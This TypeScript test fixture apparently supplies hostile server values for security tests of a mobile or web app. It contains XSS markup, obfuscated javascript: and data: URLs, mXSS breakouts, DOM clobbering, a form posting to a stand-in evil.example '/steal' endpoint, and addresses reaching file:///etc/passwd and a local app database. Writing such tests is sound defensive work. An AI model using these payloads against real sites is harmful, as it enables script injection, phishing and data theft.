// Hostile values for every text the server sends: markup that tries to run, restyle the page,
// move its base address or reach another host, addresses of every scheme a tap must not open,
// and texts that try to break out of where they are put. A payload that runs calls
// `__hostileRan(label)`, so a scenario that defines it counts executions by name; every outside
// address names evil.example, so a scenario sees any request that leaves the allowed hosts.

export const evilHost = 'evil.example';

const ran = (label: string) => `__hostileRan('${label}')`;

/** Markup: each piece tries one way to run, restyle, re-base, refresh or load from outside; every
 * piece but the last closes what it opens, so that all of them stay in force in one text. */
export const hostileMarkup: readonly string[] = [
  `<script>${ran('script')}</script>`,
  `<img src="x" onerror="${ran('img-onerror')}">`,
  `<img src="https://${evilHost}/pixel.png" alt="pixel">`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${ran('data-svg')}'/>">`,
  `<img srcset="https://${evilHost}/set.png 2x" src="x">`,
  `<p onclick="${ran('p-onclick')}" onmouseover="${ran('p-onmouseover')}">tocca qui</p>`,
  `<div onpointerdown="${ran('div-pointer')}" tabindex="0" onfocus="${ran('div-focus')}" autofocus>fuoco</div>`,
  `<body onload="${ran('body-onload')}">`,
  `<svg onload="${ran('svg-onload')}"><circle r="2"/></svg>`,
  `<svg><script>${ran('svg-script')}</script><a href="javascript:${ran('svg-a')}"><text>svg</text></a></svg>`,
  `<style>body{background:url(https://${evilHost}/style-element.png)}</style>`,
  `<p style="background:url(https://${evilHost}/style-attribute.png)">stile</p>`,
  `<base href="https://${evilHost}/">`,
  `<meta http-equiv="refresh" content="0;url=https://${evilHost}/refresh">`,
  `<meta http-equiv="Content-Security-Policy" content="script-src *">`,
  `<link rel="stylesheet" href="https://${evilHost}/sheet.css">`,
  `<link rel="prefetch" href="https://${evilHost}/prefetch">`,
  `<iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe>`,
  `<iframe src="javascript:parent.${ran('iframe-js')}"></iframe>`,
  `<object data="javascript:${ran('object')}"></object><embed src="https://${evilHost}/embed.swf">`,
  `<form action="https://${evilHost}/steal"><input name="q" value="x"><button formaction="javascript:${ran('formaction')}">invia</button></form>`,
  `<video src="x" onerror="${ran('video-onerror')}" autoplay></video>`,
  `<video poster="https://${evilHost}/poster.png" controls><source src="javascript:${ran('source')}"></video>`,
  `<audio autoplay src="https://${evilHost}/sound.mp3"></audio>`,
  `<noscript><p title="</noscript><img src=x onerror=${ran('noscript-mxss')}>"></noscript>`,
  `<template><img src=x onerror="${ran('template')}"></template>`,
  `<a href="javascript:${ran('a-javascript')}">javascript</a>`,
  `<a href="JaVaScRiPt:${ran('a-case')}">maiuscole</a>`,
  `<a href="&#106;avascript:${ran('a-entity')}">entità</a>`,
  `<a href="java&#x09;script:${ran('a-tab')}">tab</a>`,
  `<a href=" javascript:${ran('a-space')}">spazio</a>`,
  `<a href="data:text/html,<script>${ran('a-data')}</script>">data</a>`,
  `<a href="vbscript:msgbox(1)">vbscript</a>`,
  `<a href="//${evilHost}/protocol-relative">relativo</a>`,
  `<a href="intent://${evilHost}/#Intent;scheme=https;package=example.evil;end">intent</a>`,
  `<a href="file:///etc/passwd">file</a>`,
  `<a href="capacitor://localhost/_capacitor_file_/data/data/zelvora_1_7.db">capacitor</a>`,
  `<a href="https://${evilHost}@127.0.0.1/">www.comune.napoli.it</a>`,
  `<a href="https://${evilHost}/phish">https://www.comune.napoli.it/</a>`,
  `<a href="https://${evilHost}/plain">sito dell'evento</a>`,
  `<a href="single.html?id=1" target="_self">scheda</a>`,
  `<a href="https://${evilHost}/" ping="https://${evilHost}/ping" target="_top">ping</a>`,
  `<div id="loading" name="getElementById">clobber</div><form name="cookie"></form>`,
  // Left open, so it takes in all that follows: last.
  `<math><mtext><table><mglyph><style><img src=x onerror="${ran('math-mxss')}">`,
];

/** Addresses a link, a box, a contact, an offer, an event or a notification may carry. */
export const hostileAddresses: readonly string[] = [
  `javascript:${ran('javascript')}`,
  `JAVASCRIPT:${ran('javascript-case')}`,
  ` javascript:${ran('javascript-space')}`,
  `java\nscript:${ran('javascript-newline')}`,
  `data:text/html,<script>${ran('data')}</script>`,
  'data:text/html;base64,PHNjcmlwdD5fX2hvc3RpbGVSYW4oJ2RhdGEtYmFzZTY0Jyk8L3NjcmlwdD4=',
  'vbscript:msgbox(1)',
  `//${evilHost}/protocol-relative`,
  `/\\${evilHost}/backslash`,
  `intent://${evilHost}/#Intent;scheme=https;package=example.evil;end`,
  'file:///etc/passwd',
  'capacitor://localhost/_capacitor_file_/data/data/zelvora_1_7.db',
  'ionic://localhost/index.html',
  `https://${evilHost}@127.0.0.1/`,
  `https://user:pass@${evilHost}/`,
  `blob:https://${evilHost}/0b7a`,
  'about:blank',
  'sms:+390815523300',
  `ftp://${evilHost}/file`,
  `single.html?id=1#"><script>${ran('screen-fragment')}</script>`,
  `single?id=javascript:${ran('screen-id')}`,
  `news?id=1\njavascript:${ran('screen-newline')}`,
  `category.html?id=7&next=//${evilHost}/`,
  `../single.html?id=1`,
  `https://${evilHost}/web`,
];

/** What a browser would take the address for: its scheme, "app" for a path inside the app, or
 * "elsewhere" for an http(s) address that leaves it. */
export function addressKind(address: string): string {
  const url = new URL(address, 'http://app.invalid/dir/');
  if (url.protocol !== 'http:' && url.protocol !== 'https:') return url.protocol;
  return url.host === 'app.invalid' ? 'app' : url.username ? 'user part' : 'elsewhere';
}

/** The first address of each kind. */
export const hostileAddressKinds: readonly string[] = hostileAddresses.filter(
  (address, index) =>
    hostileAddresses.findIndex((other) => addressKind(other) === addressKind(address)) === index,
);

/** Plain texts that try to leave the element or attribute they are written into. */
export const hostileTexts: readonly string[] = [
  `"><script>${ran('text-attribute')}</script>`,
  `'><img src=x onerror=${ran('text-quote')}>`,
  `</title></textarea></style><script>${ran('text-close')}</script>`,
  `{{constructor.constructor('${ran('text-template')}')()}}`,
  `\u202eevil\u202c ${evilHost}`,
  `url("https://${evilHost}/css-break")`,
];

/** Every hostile value, for fields that hold one value. */
export const hostileValues: readonly string[] = [...hostileMarkup, ...hostileAddresses, ...hostileTexts];

/** All of them in one text, for fields that show markup or long text; the markup last, as its
 * last piece takes in what follows. */
export const hostileDocument: string = [...hostileTexts, ...hostileAddresses, ...hostileMarkup].join('\n');
